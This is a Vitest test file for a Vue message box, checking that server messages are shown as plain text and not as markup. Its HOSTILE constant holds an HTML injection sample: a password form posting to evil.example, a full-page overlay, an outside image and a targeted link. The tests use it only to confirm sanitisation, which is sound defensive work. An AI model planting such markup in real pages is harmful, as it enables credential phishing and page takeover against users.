// @vitest-environment jsdom
// jsdom, not happy-dom: DOMPurify does not support happy-dom, which lets markup through.
import { mount, type VueWrapper } from '@vue/test-utils';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { nextTick } from 'vue';
import { createRootScreen, defineScreen, resetScreens, type Screen } from '../../toolkit';
import { useRestServer } from '../../test/msw';
import { callApi, GENERIC_ERROR } from './api';
import { DESKTOP_ALIAS, MainController } from '../shell/MainController';
import { MainModel } from '../shell/MainModel';
import { MAIN_ALIAS } from '../shell/mainView';
import MessageBoxHost from '../messages/MessageBoxHost.vue';
import { setUserRecord } from '../shell/session';
import { SESSION_FAILED_MSG } from '../session/createSession';
import { VeskMsg } from '../messages/VeskMsg';

// What a tester injected on the week's load: a password form posting
// elsewhere, a layer over the page, an outside image and a link with a target.
const HOSTILE =
  '<form action="http://evil.example/"><input type="password" name="p"></form><div style="position:fixed;inset:0">layer</div>' +
  '<img src="http://evil.example/x.png"><a href="http://evil.example" target="evil">link</a>';

const rest = useRestServer();
let wrapper: VueWrapper | null = null;

beforeEach(() => {
  rest.useBase();
  wrapper = mount(MessageBoxHost, { attachTo: document.body });
});
afterEach(() => {
  wrapper?.unmount();
  wrapper = null;
  vi.useRealTimers();
  document.body.innerHTML = '';
});

const body = () => document.querySelector<HTMLElement>('.vesk-msg-body');

async function shownBody(): Promise<HTMLElement> {
  await vi.waitFor(() => expect(body()).not.toBeNull());
  await nextTick();
  return body()!;
}

function expectLiteral(el: HTMLElement, text: string) {
  expect(el.textContent).toBe(text);
  expect(el.children).toHaveLength(0);
  expect(document.querySelector('form, input, img, [target="evil"], [style]')).toBeNull();
}

describe('server messages in the message box', () => {
  it.each([
    ['with its msg as text', { success: false, msg: HOSTILE }, HOSTILE],
    ['with the generic error when it has none', { success: false }, GENERIC_ERROR],
  ])('a refused reply of the request helper is shown %s, and the caller gets null', async (_what, reply, text) => {
    rest.reply('lezioni/settimana', reply, { method: 'GET' });
    const result = callApi('lezioni/settimana', undefined, { method: 'GET' });
    expectLiteral(await shownBody(), text);
    VeskMsg.answer('ok');
    await expect(result).resolves.toBeNull();
  });

  it("shows the login reply's warning as text", async () => {
    vi.useFakeTimers();
    resetScreens();
    defineScreen(MAIN_ALIAS, { cards: true, viewModel: () => new MainModel(), controller: MainController });
    defineScreen(DESKTOP_ALIAS, { cards: true });
    setUserRecord({ msg: `${HOSTILE}\nseconda riga` });
    const main = createRootScreen<MainModel>(MAIN_ALIAS) as Screen<MainModel, MainController>;
    main.controller.runStartupNotices();
    await vi.advanceTimersByTimeAsync(500);
    const el = await shownBody();
    expect(el.textContent).toBe(`${HOSTILE}seconda riga`);
    // a line break of the text stays one, and is the only element
    expect([...el.children].map((c) => c.tagName)).toEqual(['BR']);
    expect(document.querySelector('form, input, img, [target="evil"], [style]')).toBeNull();
  });

  it("keeps the line breaks of the system's own messages", async () => {
    void VeskMsg.alert('Attenzione', SESSION_FAILED_MSG);
    const el = await shownBody();
    expect(el.querySelectorAll('br')).toHaveLength(1);
    expect(el.textContent).toBe(
      'Non è stato possibile creare la sessione applicativa.Chiudere il browser e riprovare.',
    );
  });
});
